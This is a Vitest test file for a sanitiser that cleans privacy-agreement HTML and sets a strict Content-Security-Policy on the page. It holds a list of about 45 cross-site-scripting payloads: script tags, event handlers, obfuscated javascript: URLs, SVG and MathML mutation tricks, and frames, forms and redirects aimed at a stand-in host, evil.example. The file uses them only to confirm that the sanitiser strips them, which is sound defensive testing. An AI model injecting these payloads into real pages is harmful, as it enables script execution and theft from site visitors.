// @vitest-environment jsdom
// The sanitiser works on a DOM, so this runs in jsdom.
import { describe, expect, it } from 'vitest';
import { installFakePlatform } from '../platform/fake_platform';
import { agreementContentPolicy } from './agreement_content_policy';
import { PrivacyPolicyUtil } from './privacy_policy_util';

// Runs once as the module loads, before a test first reaches `PrivacyPolicyUtil`; the tests below
// share this platform.
installFakePlatform();

describe('PrivacyPolicyUtil.fillHtmlContent', () => {
  // Parses the filled page again, so the checks see the tree a parser builds from the final text
  // and not just the string. `DOMParser` runs no scripts, so a payload that slipped through shows
  // up as an element or attribute instead of executing.
  const page = async (html: string) => new DOMParser().parseFromString(await PrivacyPolicyUtil._instance.fillHtmlContent(html), 'text/html');

  it('strips every way of running script from the agreement', async () => {
    const document = await page(
      '<p onclick="steal()">Terms</p><script>steal()</script><img src="x" onerror="steal()">' +
        '<a href="javascript:steal()">link</a><iframe src="https://evil.example"></iframe><svg><script>steal()</script></svg>' +
        '<form action="https://evil.example"><input name="p"></form><meta http-equiv="refresh" content="0;url=https://evil.example">',
    );
    // Covers the whole document, head included, whereas the single-payload cases below look only
    // inside `.content`.
    const html = document.documentElement.outerHTML;
    expect(html).not.toMatch(/steal|onerror|onclick|javascript:|evil\.example/);
    expect(document.querySelectorAll('script, iframe, form')).toHaveLength(0);
    // Guards against passing by throwing everything away: the paragraph has to survive with its
    // text while its handler is gone.
    expect(document.querySelector('.content p')?.textContent).toBe('Terms');
  });

  // Each payload would run script, load another document or send the reader somewhere.
  it.each([
    '<script>steal()</script>',
    '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>',
    '<scr<script>ipt>steal()</scr</script>ipt>',
    '<img src=x onerror=steal()>',
    '<img src="x" ONERROR="steal()">',
    '<body onload=steal()>',
    '<svg onload=steal()>',
    '<svg><script>steal()</script></svg>',
    '<svg><a xlink:href="javascript:steal()"><text>x</text></a></svg>',
    '<svg><animate attributeName="href" values="javascript:steal()"/></svg>',
    '<svg><set attributeName="onmouseover" to="steal()"/></svg>',
    '<svg><foreignObject><iframe src="https://evil.example"></iframe></foreignObject></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror=steal()></style></mglyph></table></mtext></math>',
    '<math href="javascript:steal()">x</math>',
    '<math><maction actiontype="statusline" xlink:href="javascript:steal()">x</maction></math>',
    '<noscript><p title="</noscript><img src=x onerror=steal()>">',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=steal()>',
    '<svg></p><style><a id="</style><img src=1 onerror=steal()>">',
    '<a href="javascript:steal()">x</a>',
    '<a href="JaVaScRiPt:steal()">x</a>',
    '<a href=" javascript:steal()">x</a>',
    '<a href="java&#x09;script:steal()">x</a>',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;steal()">x</a>',
    '<a href="vbscript:steal()">x</a>',
    '<a href="data:text/html,<script>steal()</script>">x</a>',
    '<iframe src="https://evil.example"></iframe>',
    '<iframe srcdoc="<script>steal()</script>"></iframe>',
    '<frameset><frame src="https://evil.example"></frameset>',
    '<object data="https://evil.example/x.swf"></object>',
    '<embed src="https://evil.example/x.swf">',
    '<meta http-equiv="refresh" content="0;url=https://evil.example">',
    '<base href="https://evil.example/">',
    '<link rel="stylesheet" href="https://evil.example/x.css">',
    '<form action="https://evil.example"><input name="p"><button>go</button></form>',
    '<button formaction="javascript:steal()">x</button>',
    '<input type="image" formaction="https://evil.example" src="x">',
    '<details open ontoggle=steal()>',
    '<video><source onerror=steal()></video>',
    '<audio src=x onerror=steal()>',
    '<marquee onstart=steal()>x</marquee>',
    '<div style="background:url(javascript:steal())">x</div>',
    '<template><script>steal()</script></template>',
    '<isindex action="javascript:steal()" type=image>',
    '<object data="data:text/html;base64,PHNjcmlwdD5zdGVhbCgpPC9zY3JpcHQ+"></object>',
  ])('runs and opens nothing of %s', async (payload) => {
    // The harmless paragraph comes first, so the last check can tell that broken markup after it
    // did not take it along.
    const document = await page(`<p>Terms</p>${payload}`);
    const content = document.querySelector('.content')!;
    // Limited to `.content` because the page around it has `meta` elements of its own, for the
    // policy and the viewport.
    expect(content.querySelectorAll('script, iframe, frame, frameset, object, embed, meta, base, link, form')).toHaveLength(0);
    // Needed besides the selector above: `querySelectorAll` does not look into the contents of a
    // `template`, but `innerHTML` writes them out.
    expect(content.innerHTML).not.toMatch(/<script/i);
    for (const element of content.querySelectorAll('*')) {
      for (const { name, value } of element.attributes) {
        expect(name).not.toMatch(/^on/i);
        // URL parsing ignores tabs and line breaks inside a scheme, so characters up to the space
        // are dropped before comparing. `java&#x09;script:` is decoded to a tab between the halves
        // and becomes `javascript:` here; the `i` flag covers mixed case.
        expect([...value].filter((char) => char > ' ').join('')).not.toMatch(/^(javascript|vbscript|data:text\/html)/i);
        expect(name).not.toMatch(/^(formaction|action|srcdoc)$/i);
      }
    }
    // Catches a remote address left anywhere, also in attributes or text that the loop does not
    // test for it.
    expect(content.innerHTML).not.toMatch(/evil\.example/);
    expect(content.querySelector('p')?.textContent).toBe('Terms');
  });

  it('gives the frame a policy that loads nothing but https pictures and fonts, with inline styles only', async () => {
    const policy = (await page('<p>Terms</p>')).querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content');
    // Comparing with the constant only proves that it reaches the page. The directives are spelled
    // out again below, so that loosening the constant itself also fails.
    expect(policy).toBe(agreementContentPolicy);
    // Turns the text into a map: `img-src https: data:` becomes the key `img-src` with the values
    // `https:` and `data:`. An added or missing directive then breaks the comparison, while their
    // order does not matter.
    const directives = Object.fromEntries(policy!.split(';').map((part) => part.trim().split(/\s+/)).map(([name, ...values]) => [name, values]));
    expect(directives).toEqual({
      'default-src': ["'none'"],
      'img-src': ['https:', 'data:'],
      'font-src': ['https:', 'data:'],
      'style-src': ["'unsafe-inline'"],
      'base-uri': ["'none'"],
      'form-action': ["'none'"],
    });
  });

  // An HTML parser moves a `style` that opens a document into the head. A sanitiser that handed
  // back only the body would lose it, which is why this case puts the block first.
  it("keeps the agreement's own style block, also at its very start", async () => {
    const content = (await page('<style>.t { color: red; }</style><p class="t">Terms</p>')).querySelector('.content')!;
    expect(content.innerHTML).toBe('<style>.t { color: red; }</style><p class="t">Terms</p>');
  });

  it('keeps markup and plain line breaks, loads no script and forbids scripts', async () => {
    const document = await page('Line one\nLine two<ul><li><strong>bold</strong></li></ul>');
    const content = document.querySelector('.content')!;
    // The line break stays a plain character and is not turned into a `br`; the `pre-wrap` rule
    // checked below is what makes it visible.
    expect(content.innerHTML).toBe('Line one\nLine two<ul><li><strong>bold</strong></li></ul>');
    expect(document.querySelectorAll('script')).toHaveLength(0);
    // The agreement text here has no style block, so the first one found is the page's own.
    const style = document.querySelector('style')!.textContent!;
    // The root size follows the width up to a cap: 360px wide gives 36px, and from 540px on it
    // stays at 54px.
    expect(style).toMatch(/html \{ font-size: min\(10vw, 54px\); \}/);
    // `[^}]*` keeps the match inside this one rule, so a `pre-wrap` in a later rule cannot satisfy
    // it.
    expect(style).toMatch(/\.content \{[^}]*white-space: pre-wrap;/);
    expect(document.querySelector('meta[name="viewport"]')?.getAttribute('content')).toContain('viewport-fit=cover');
  });
});
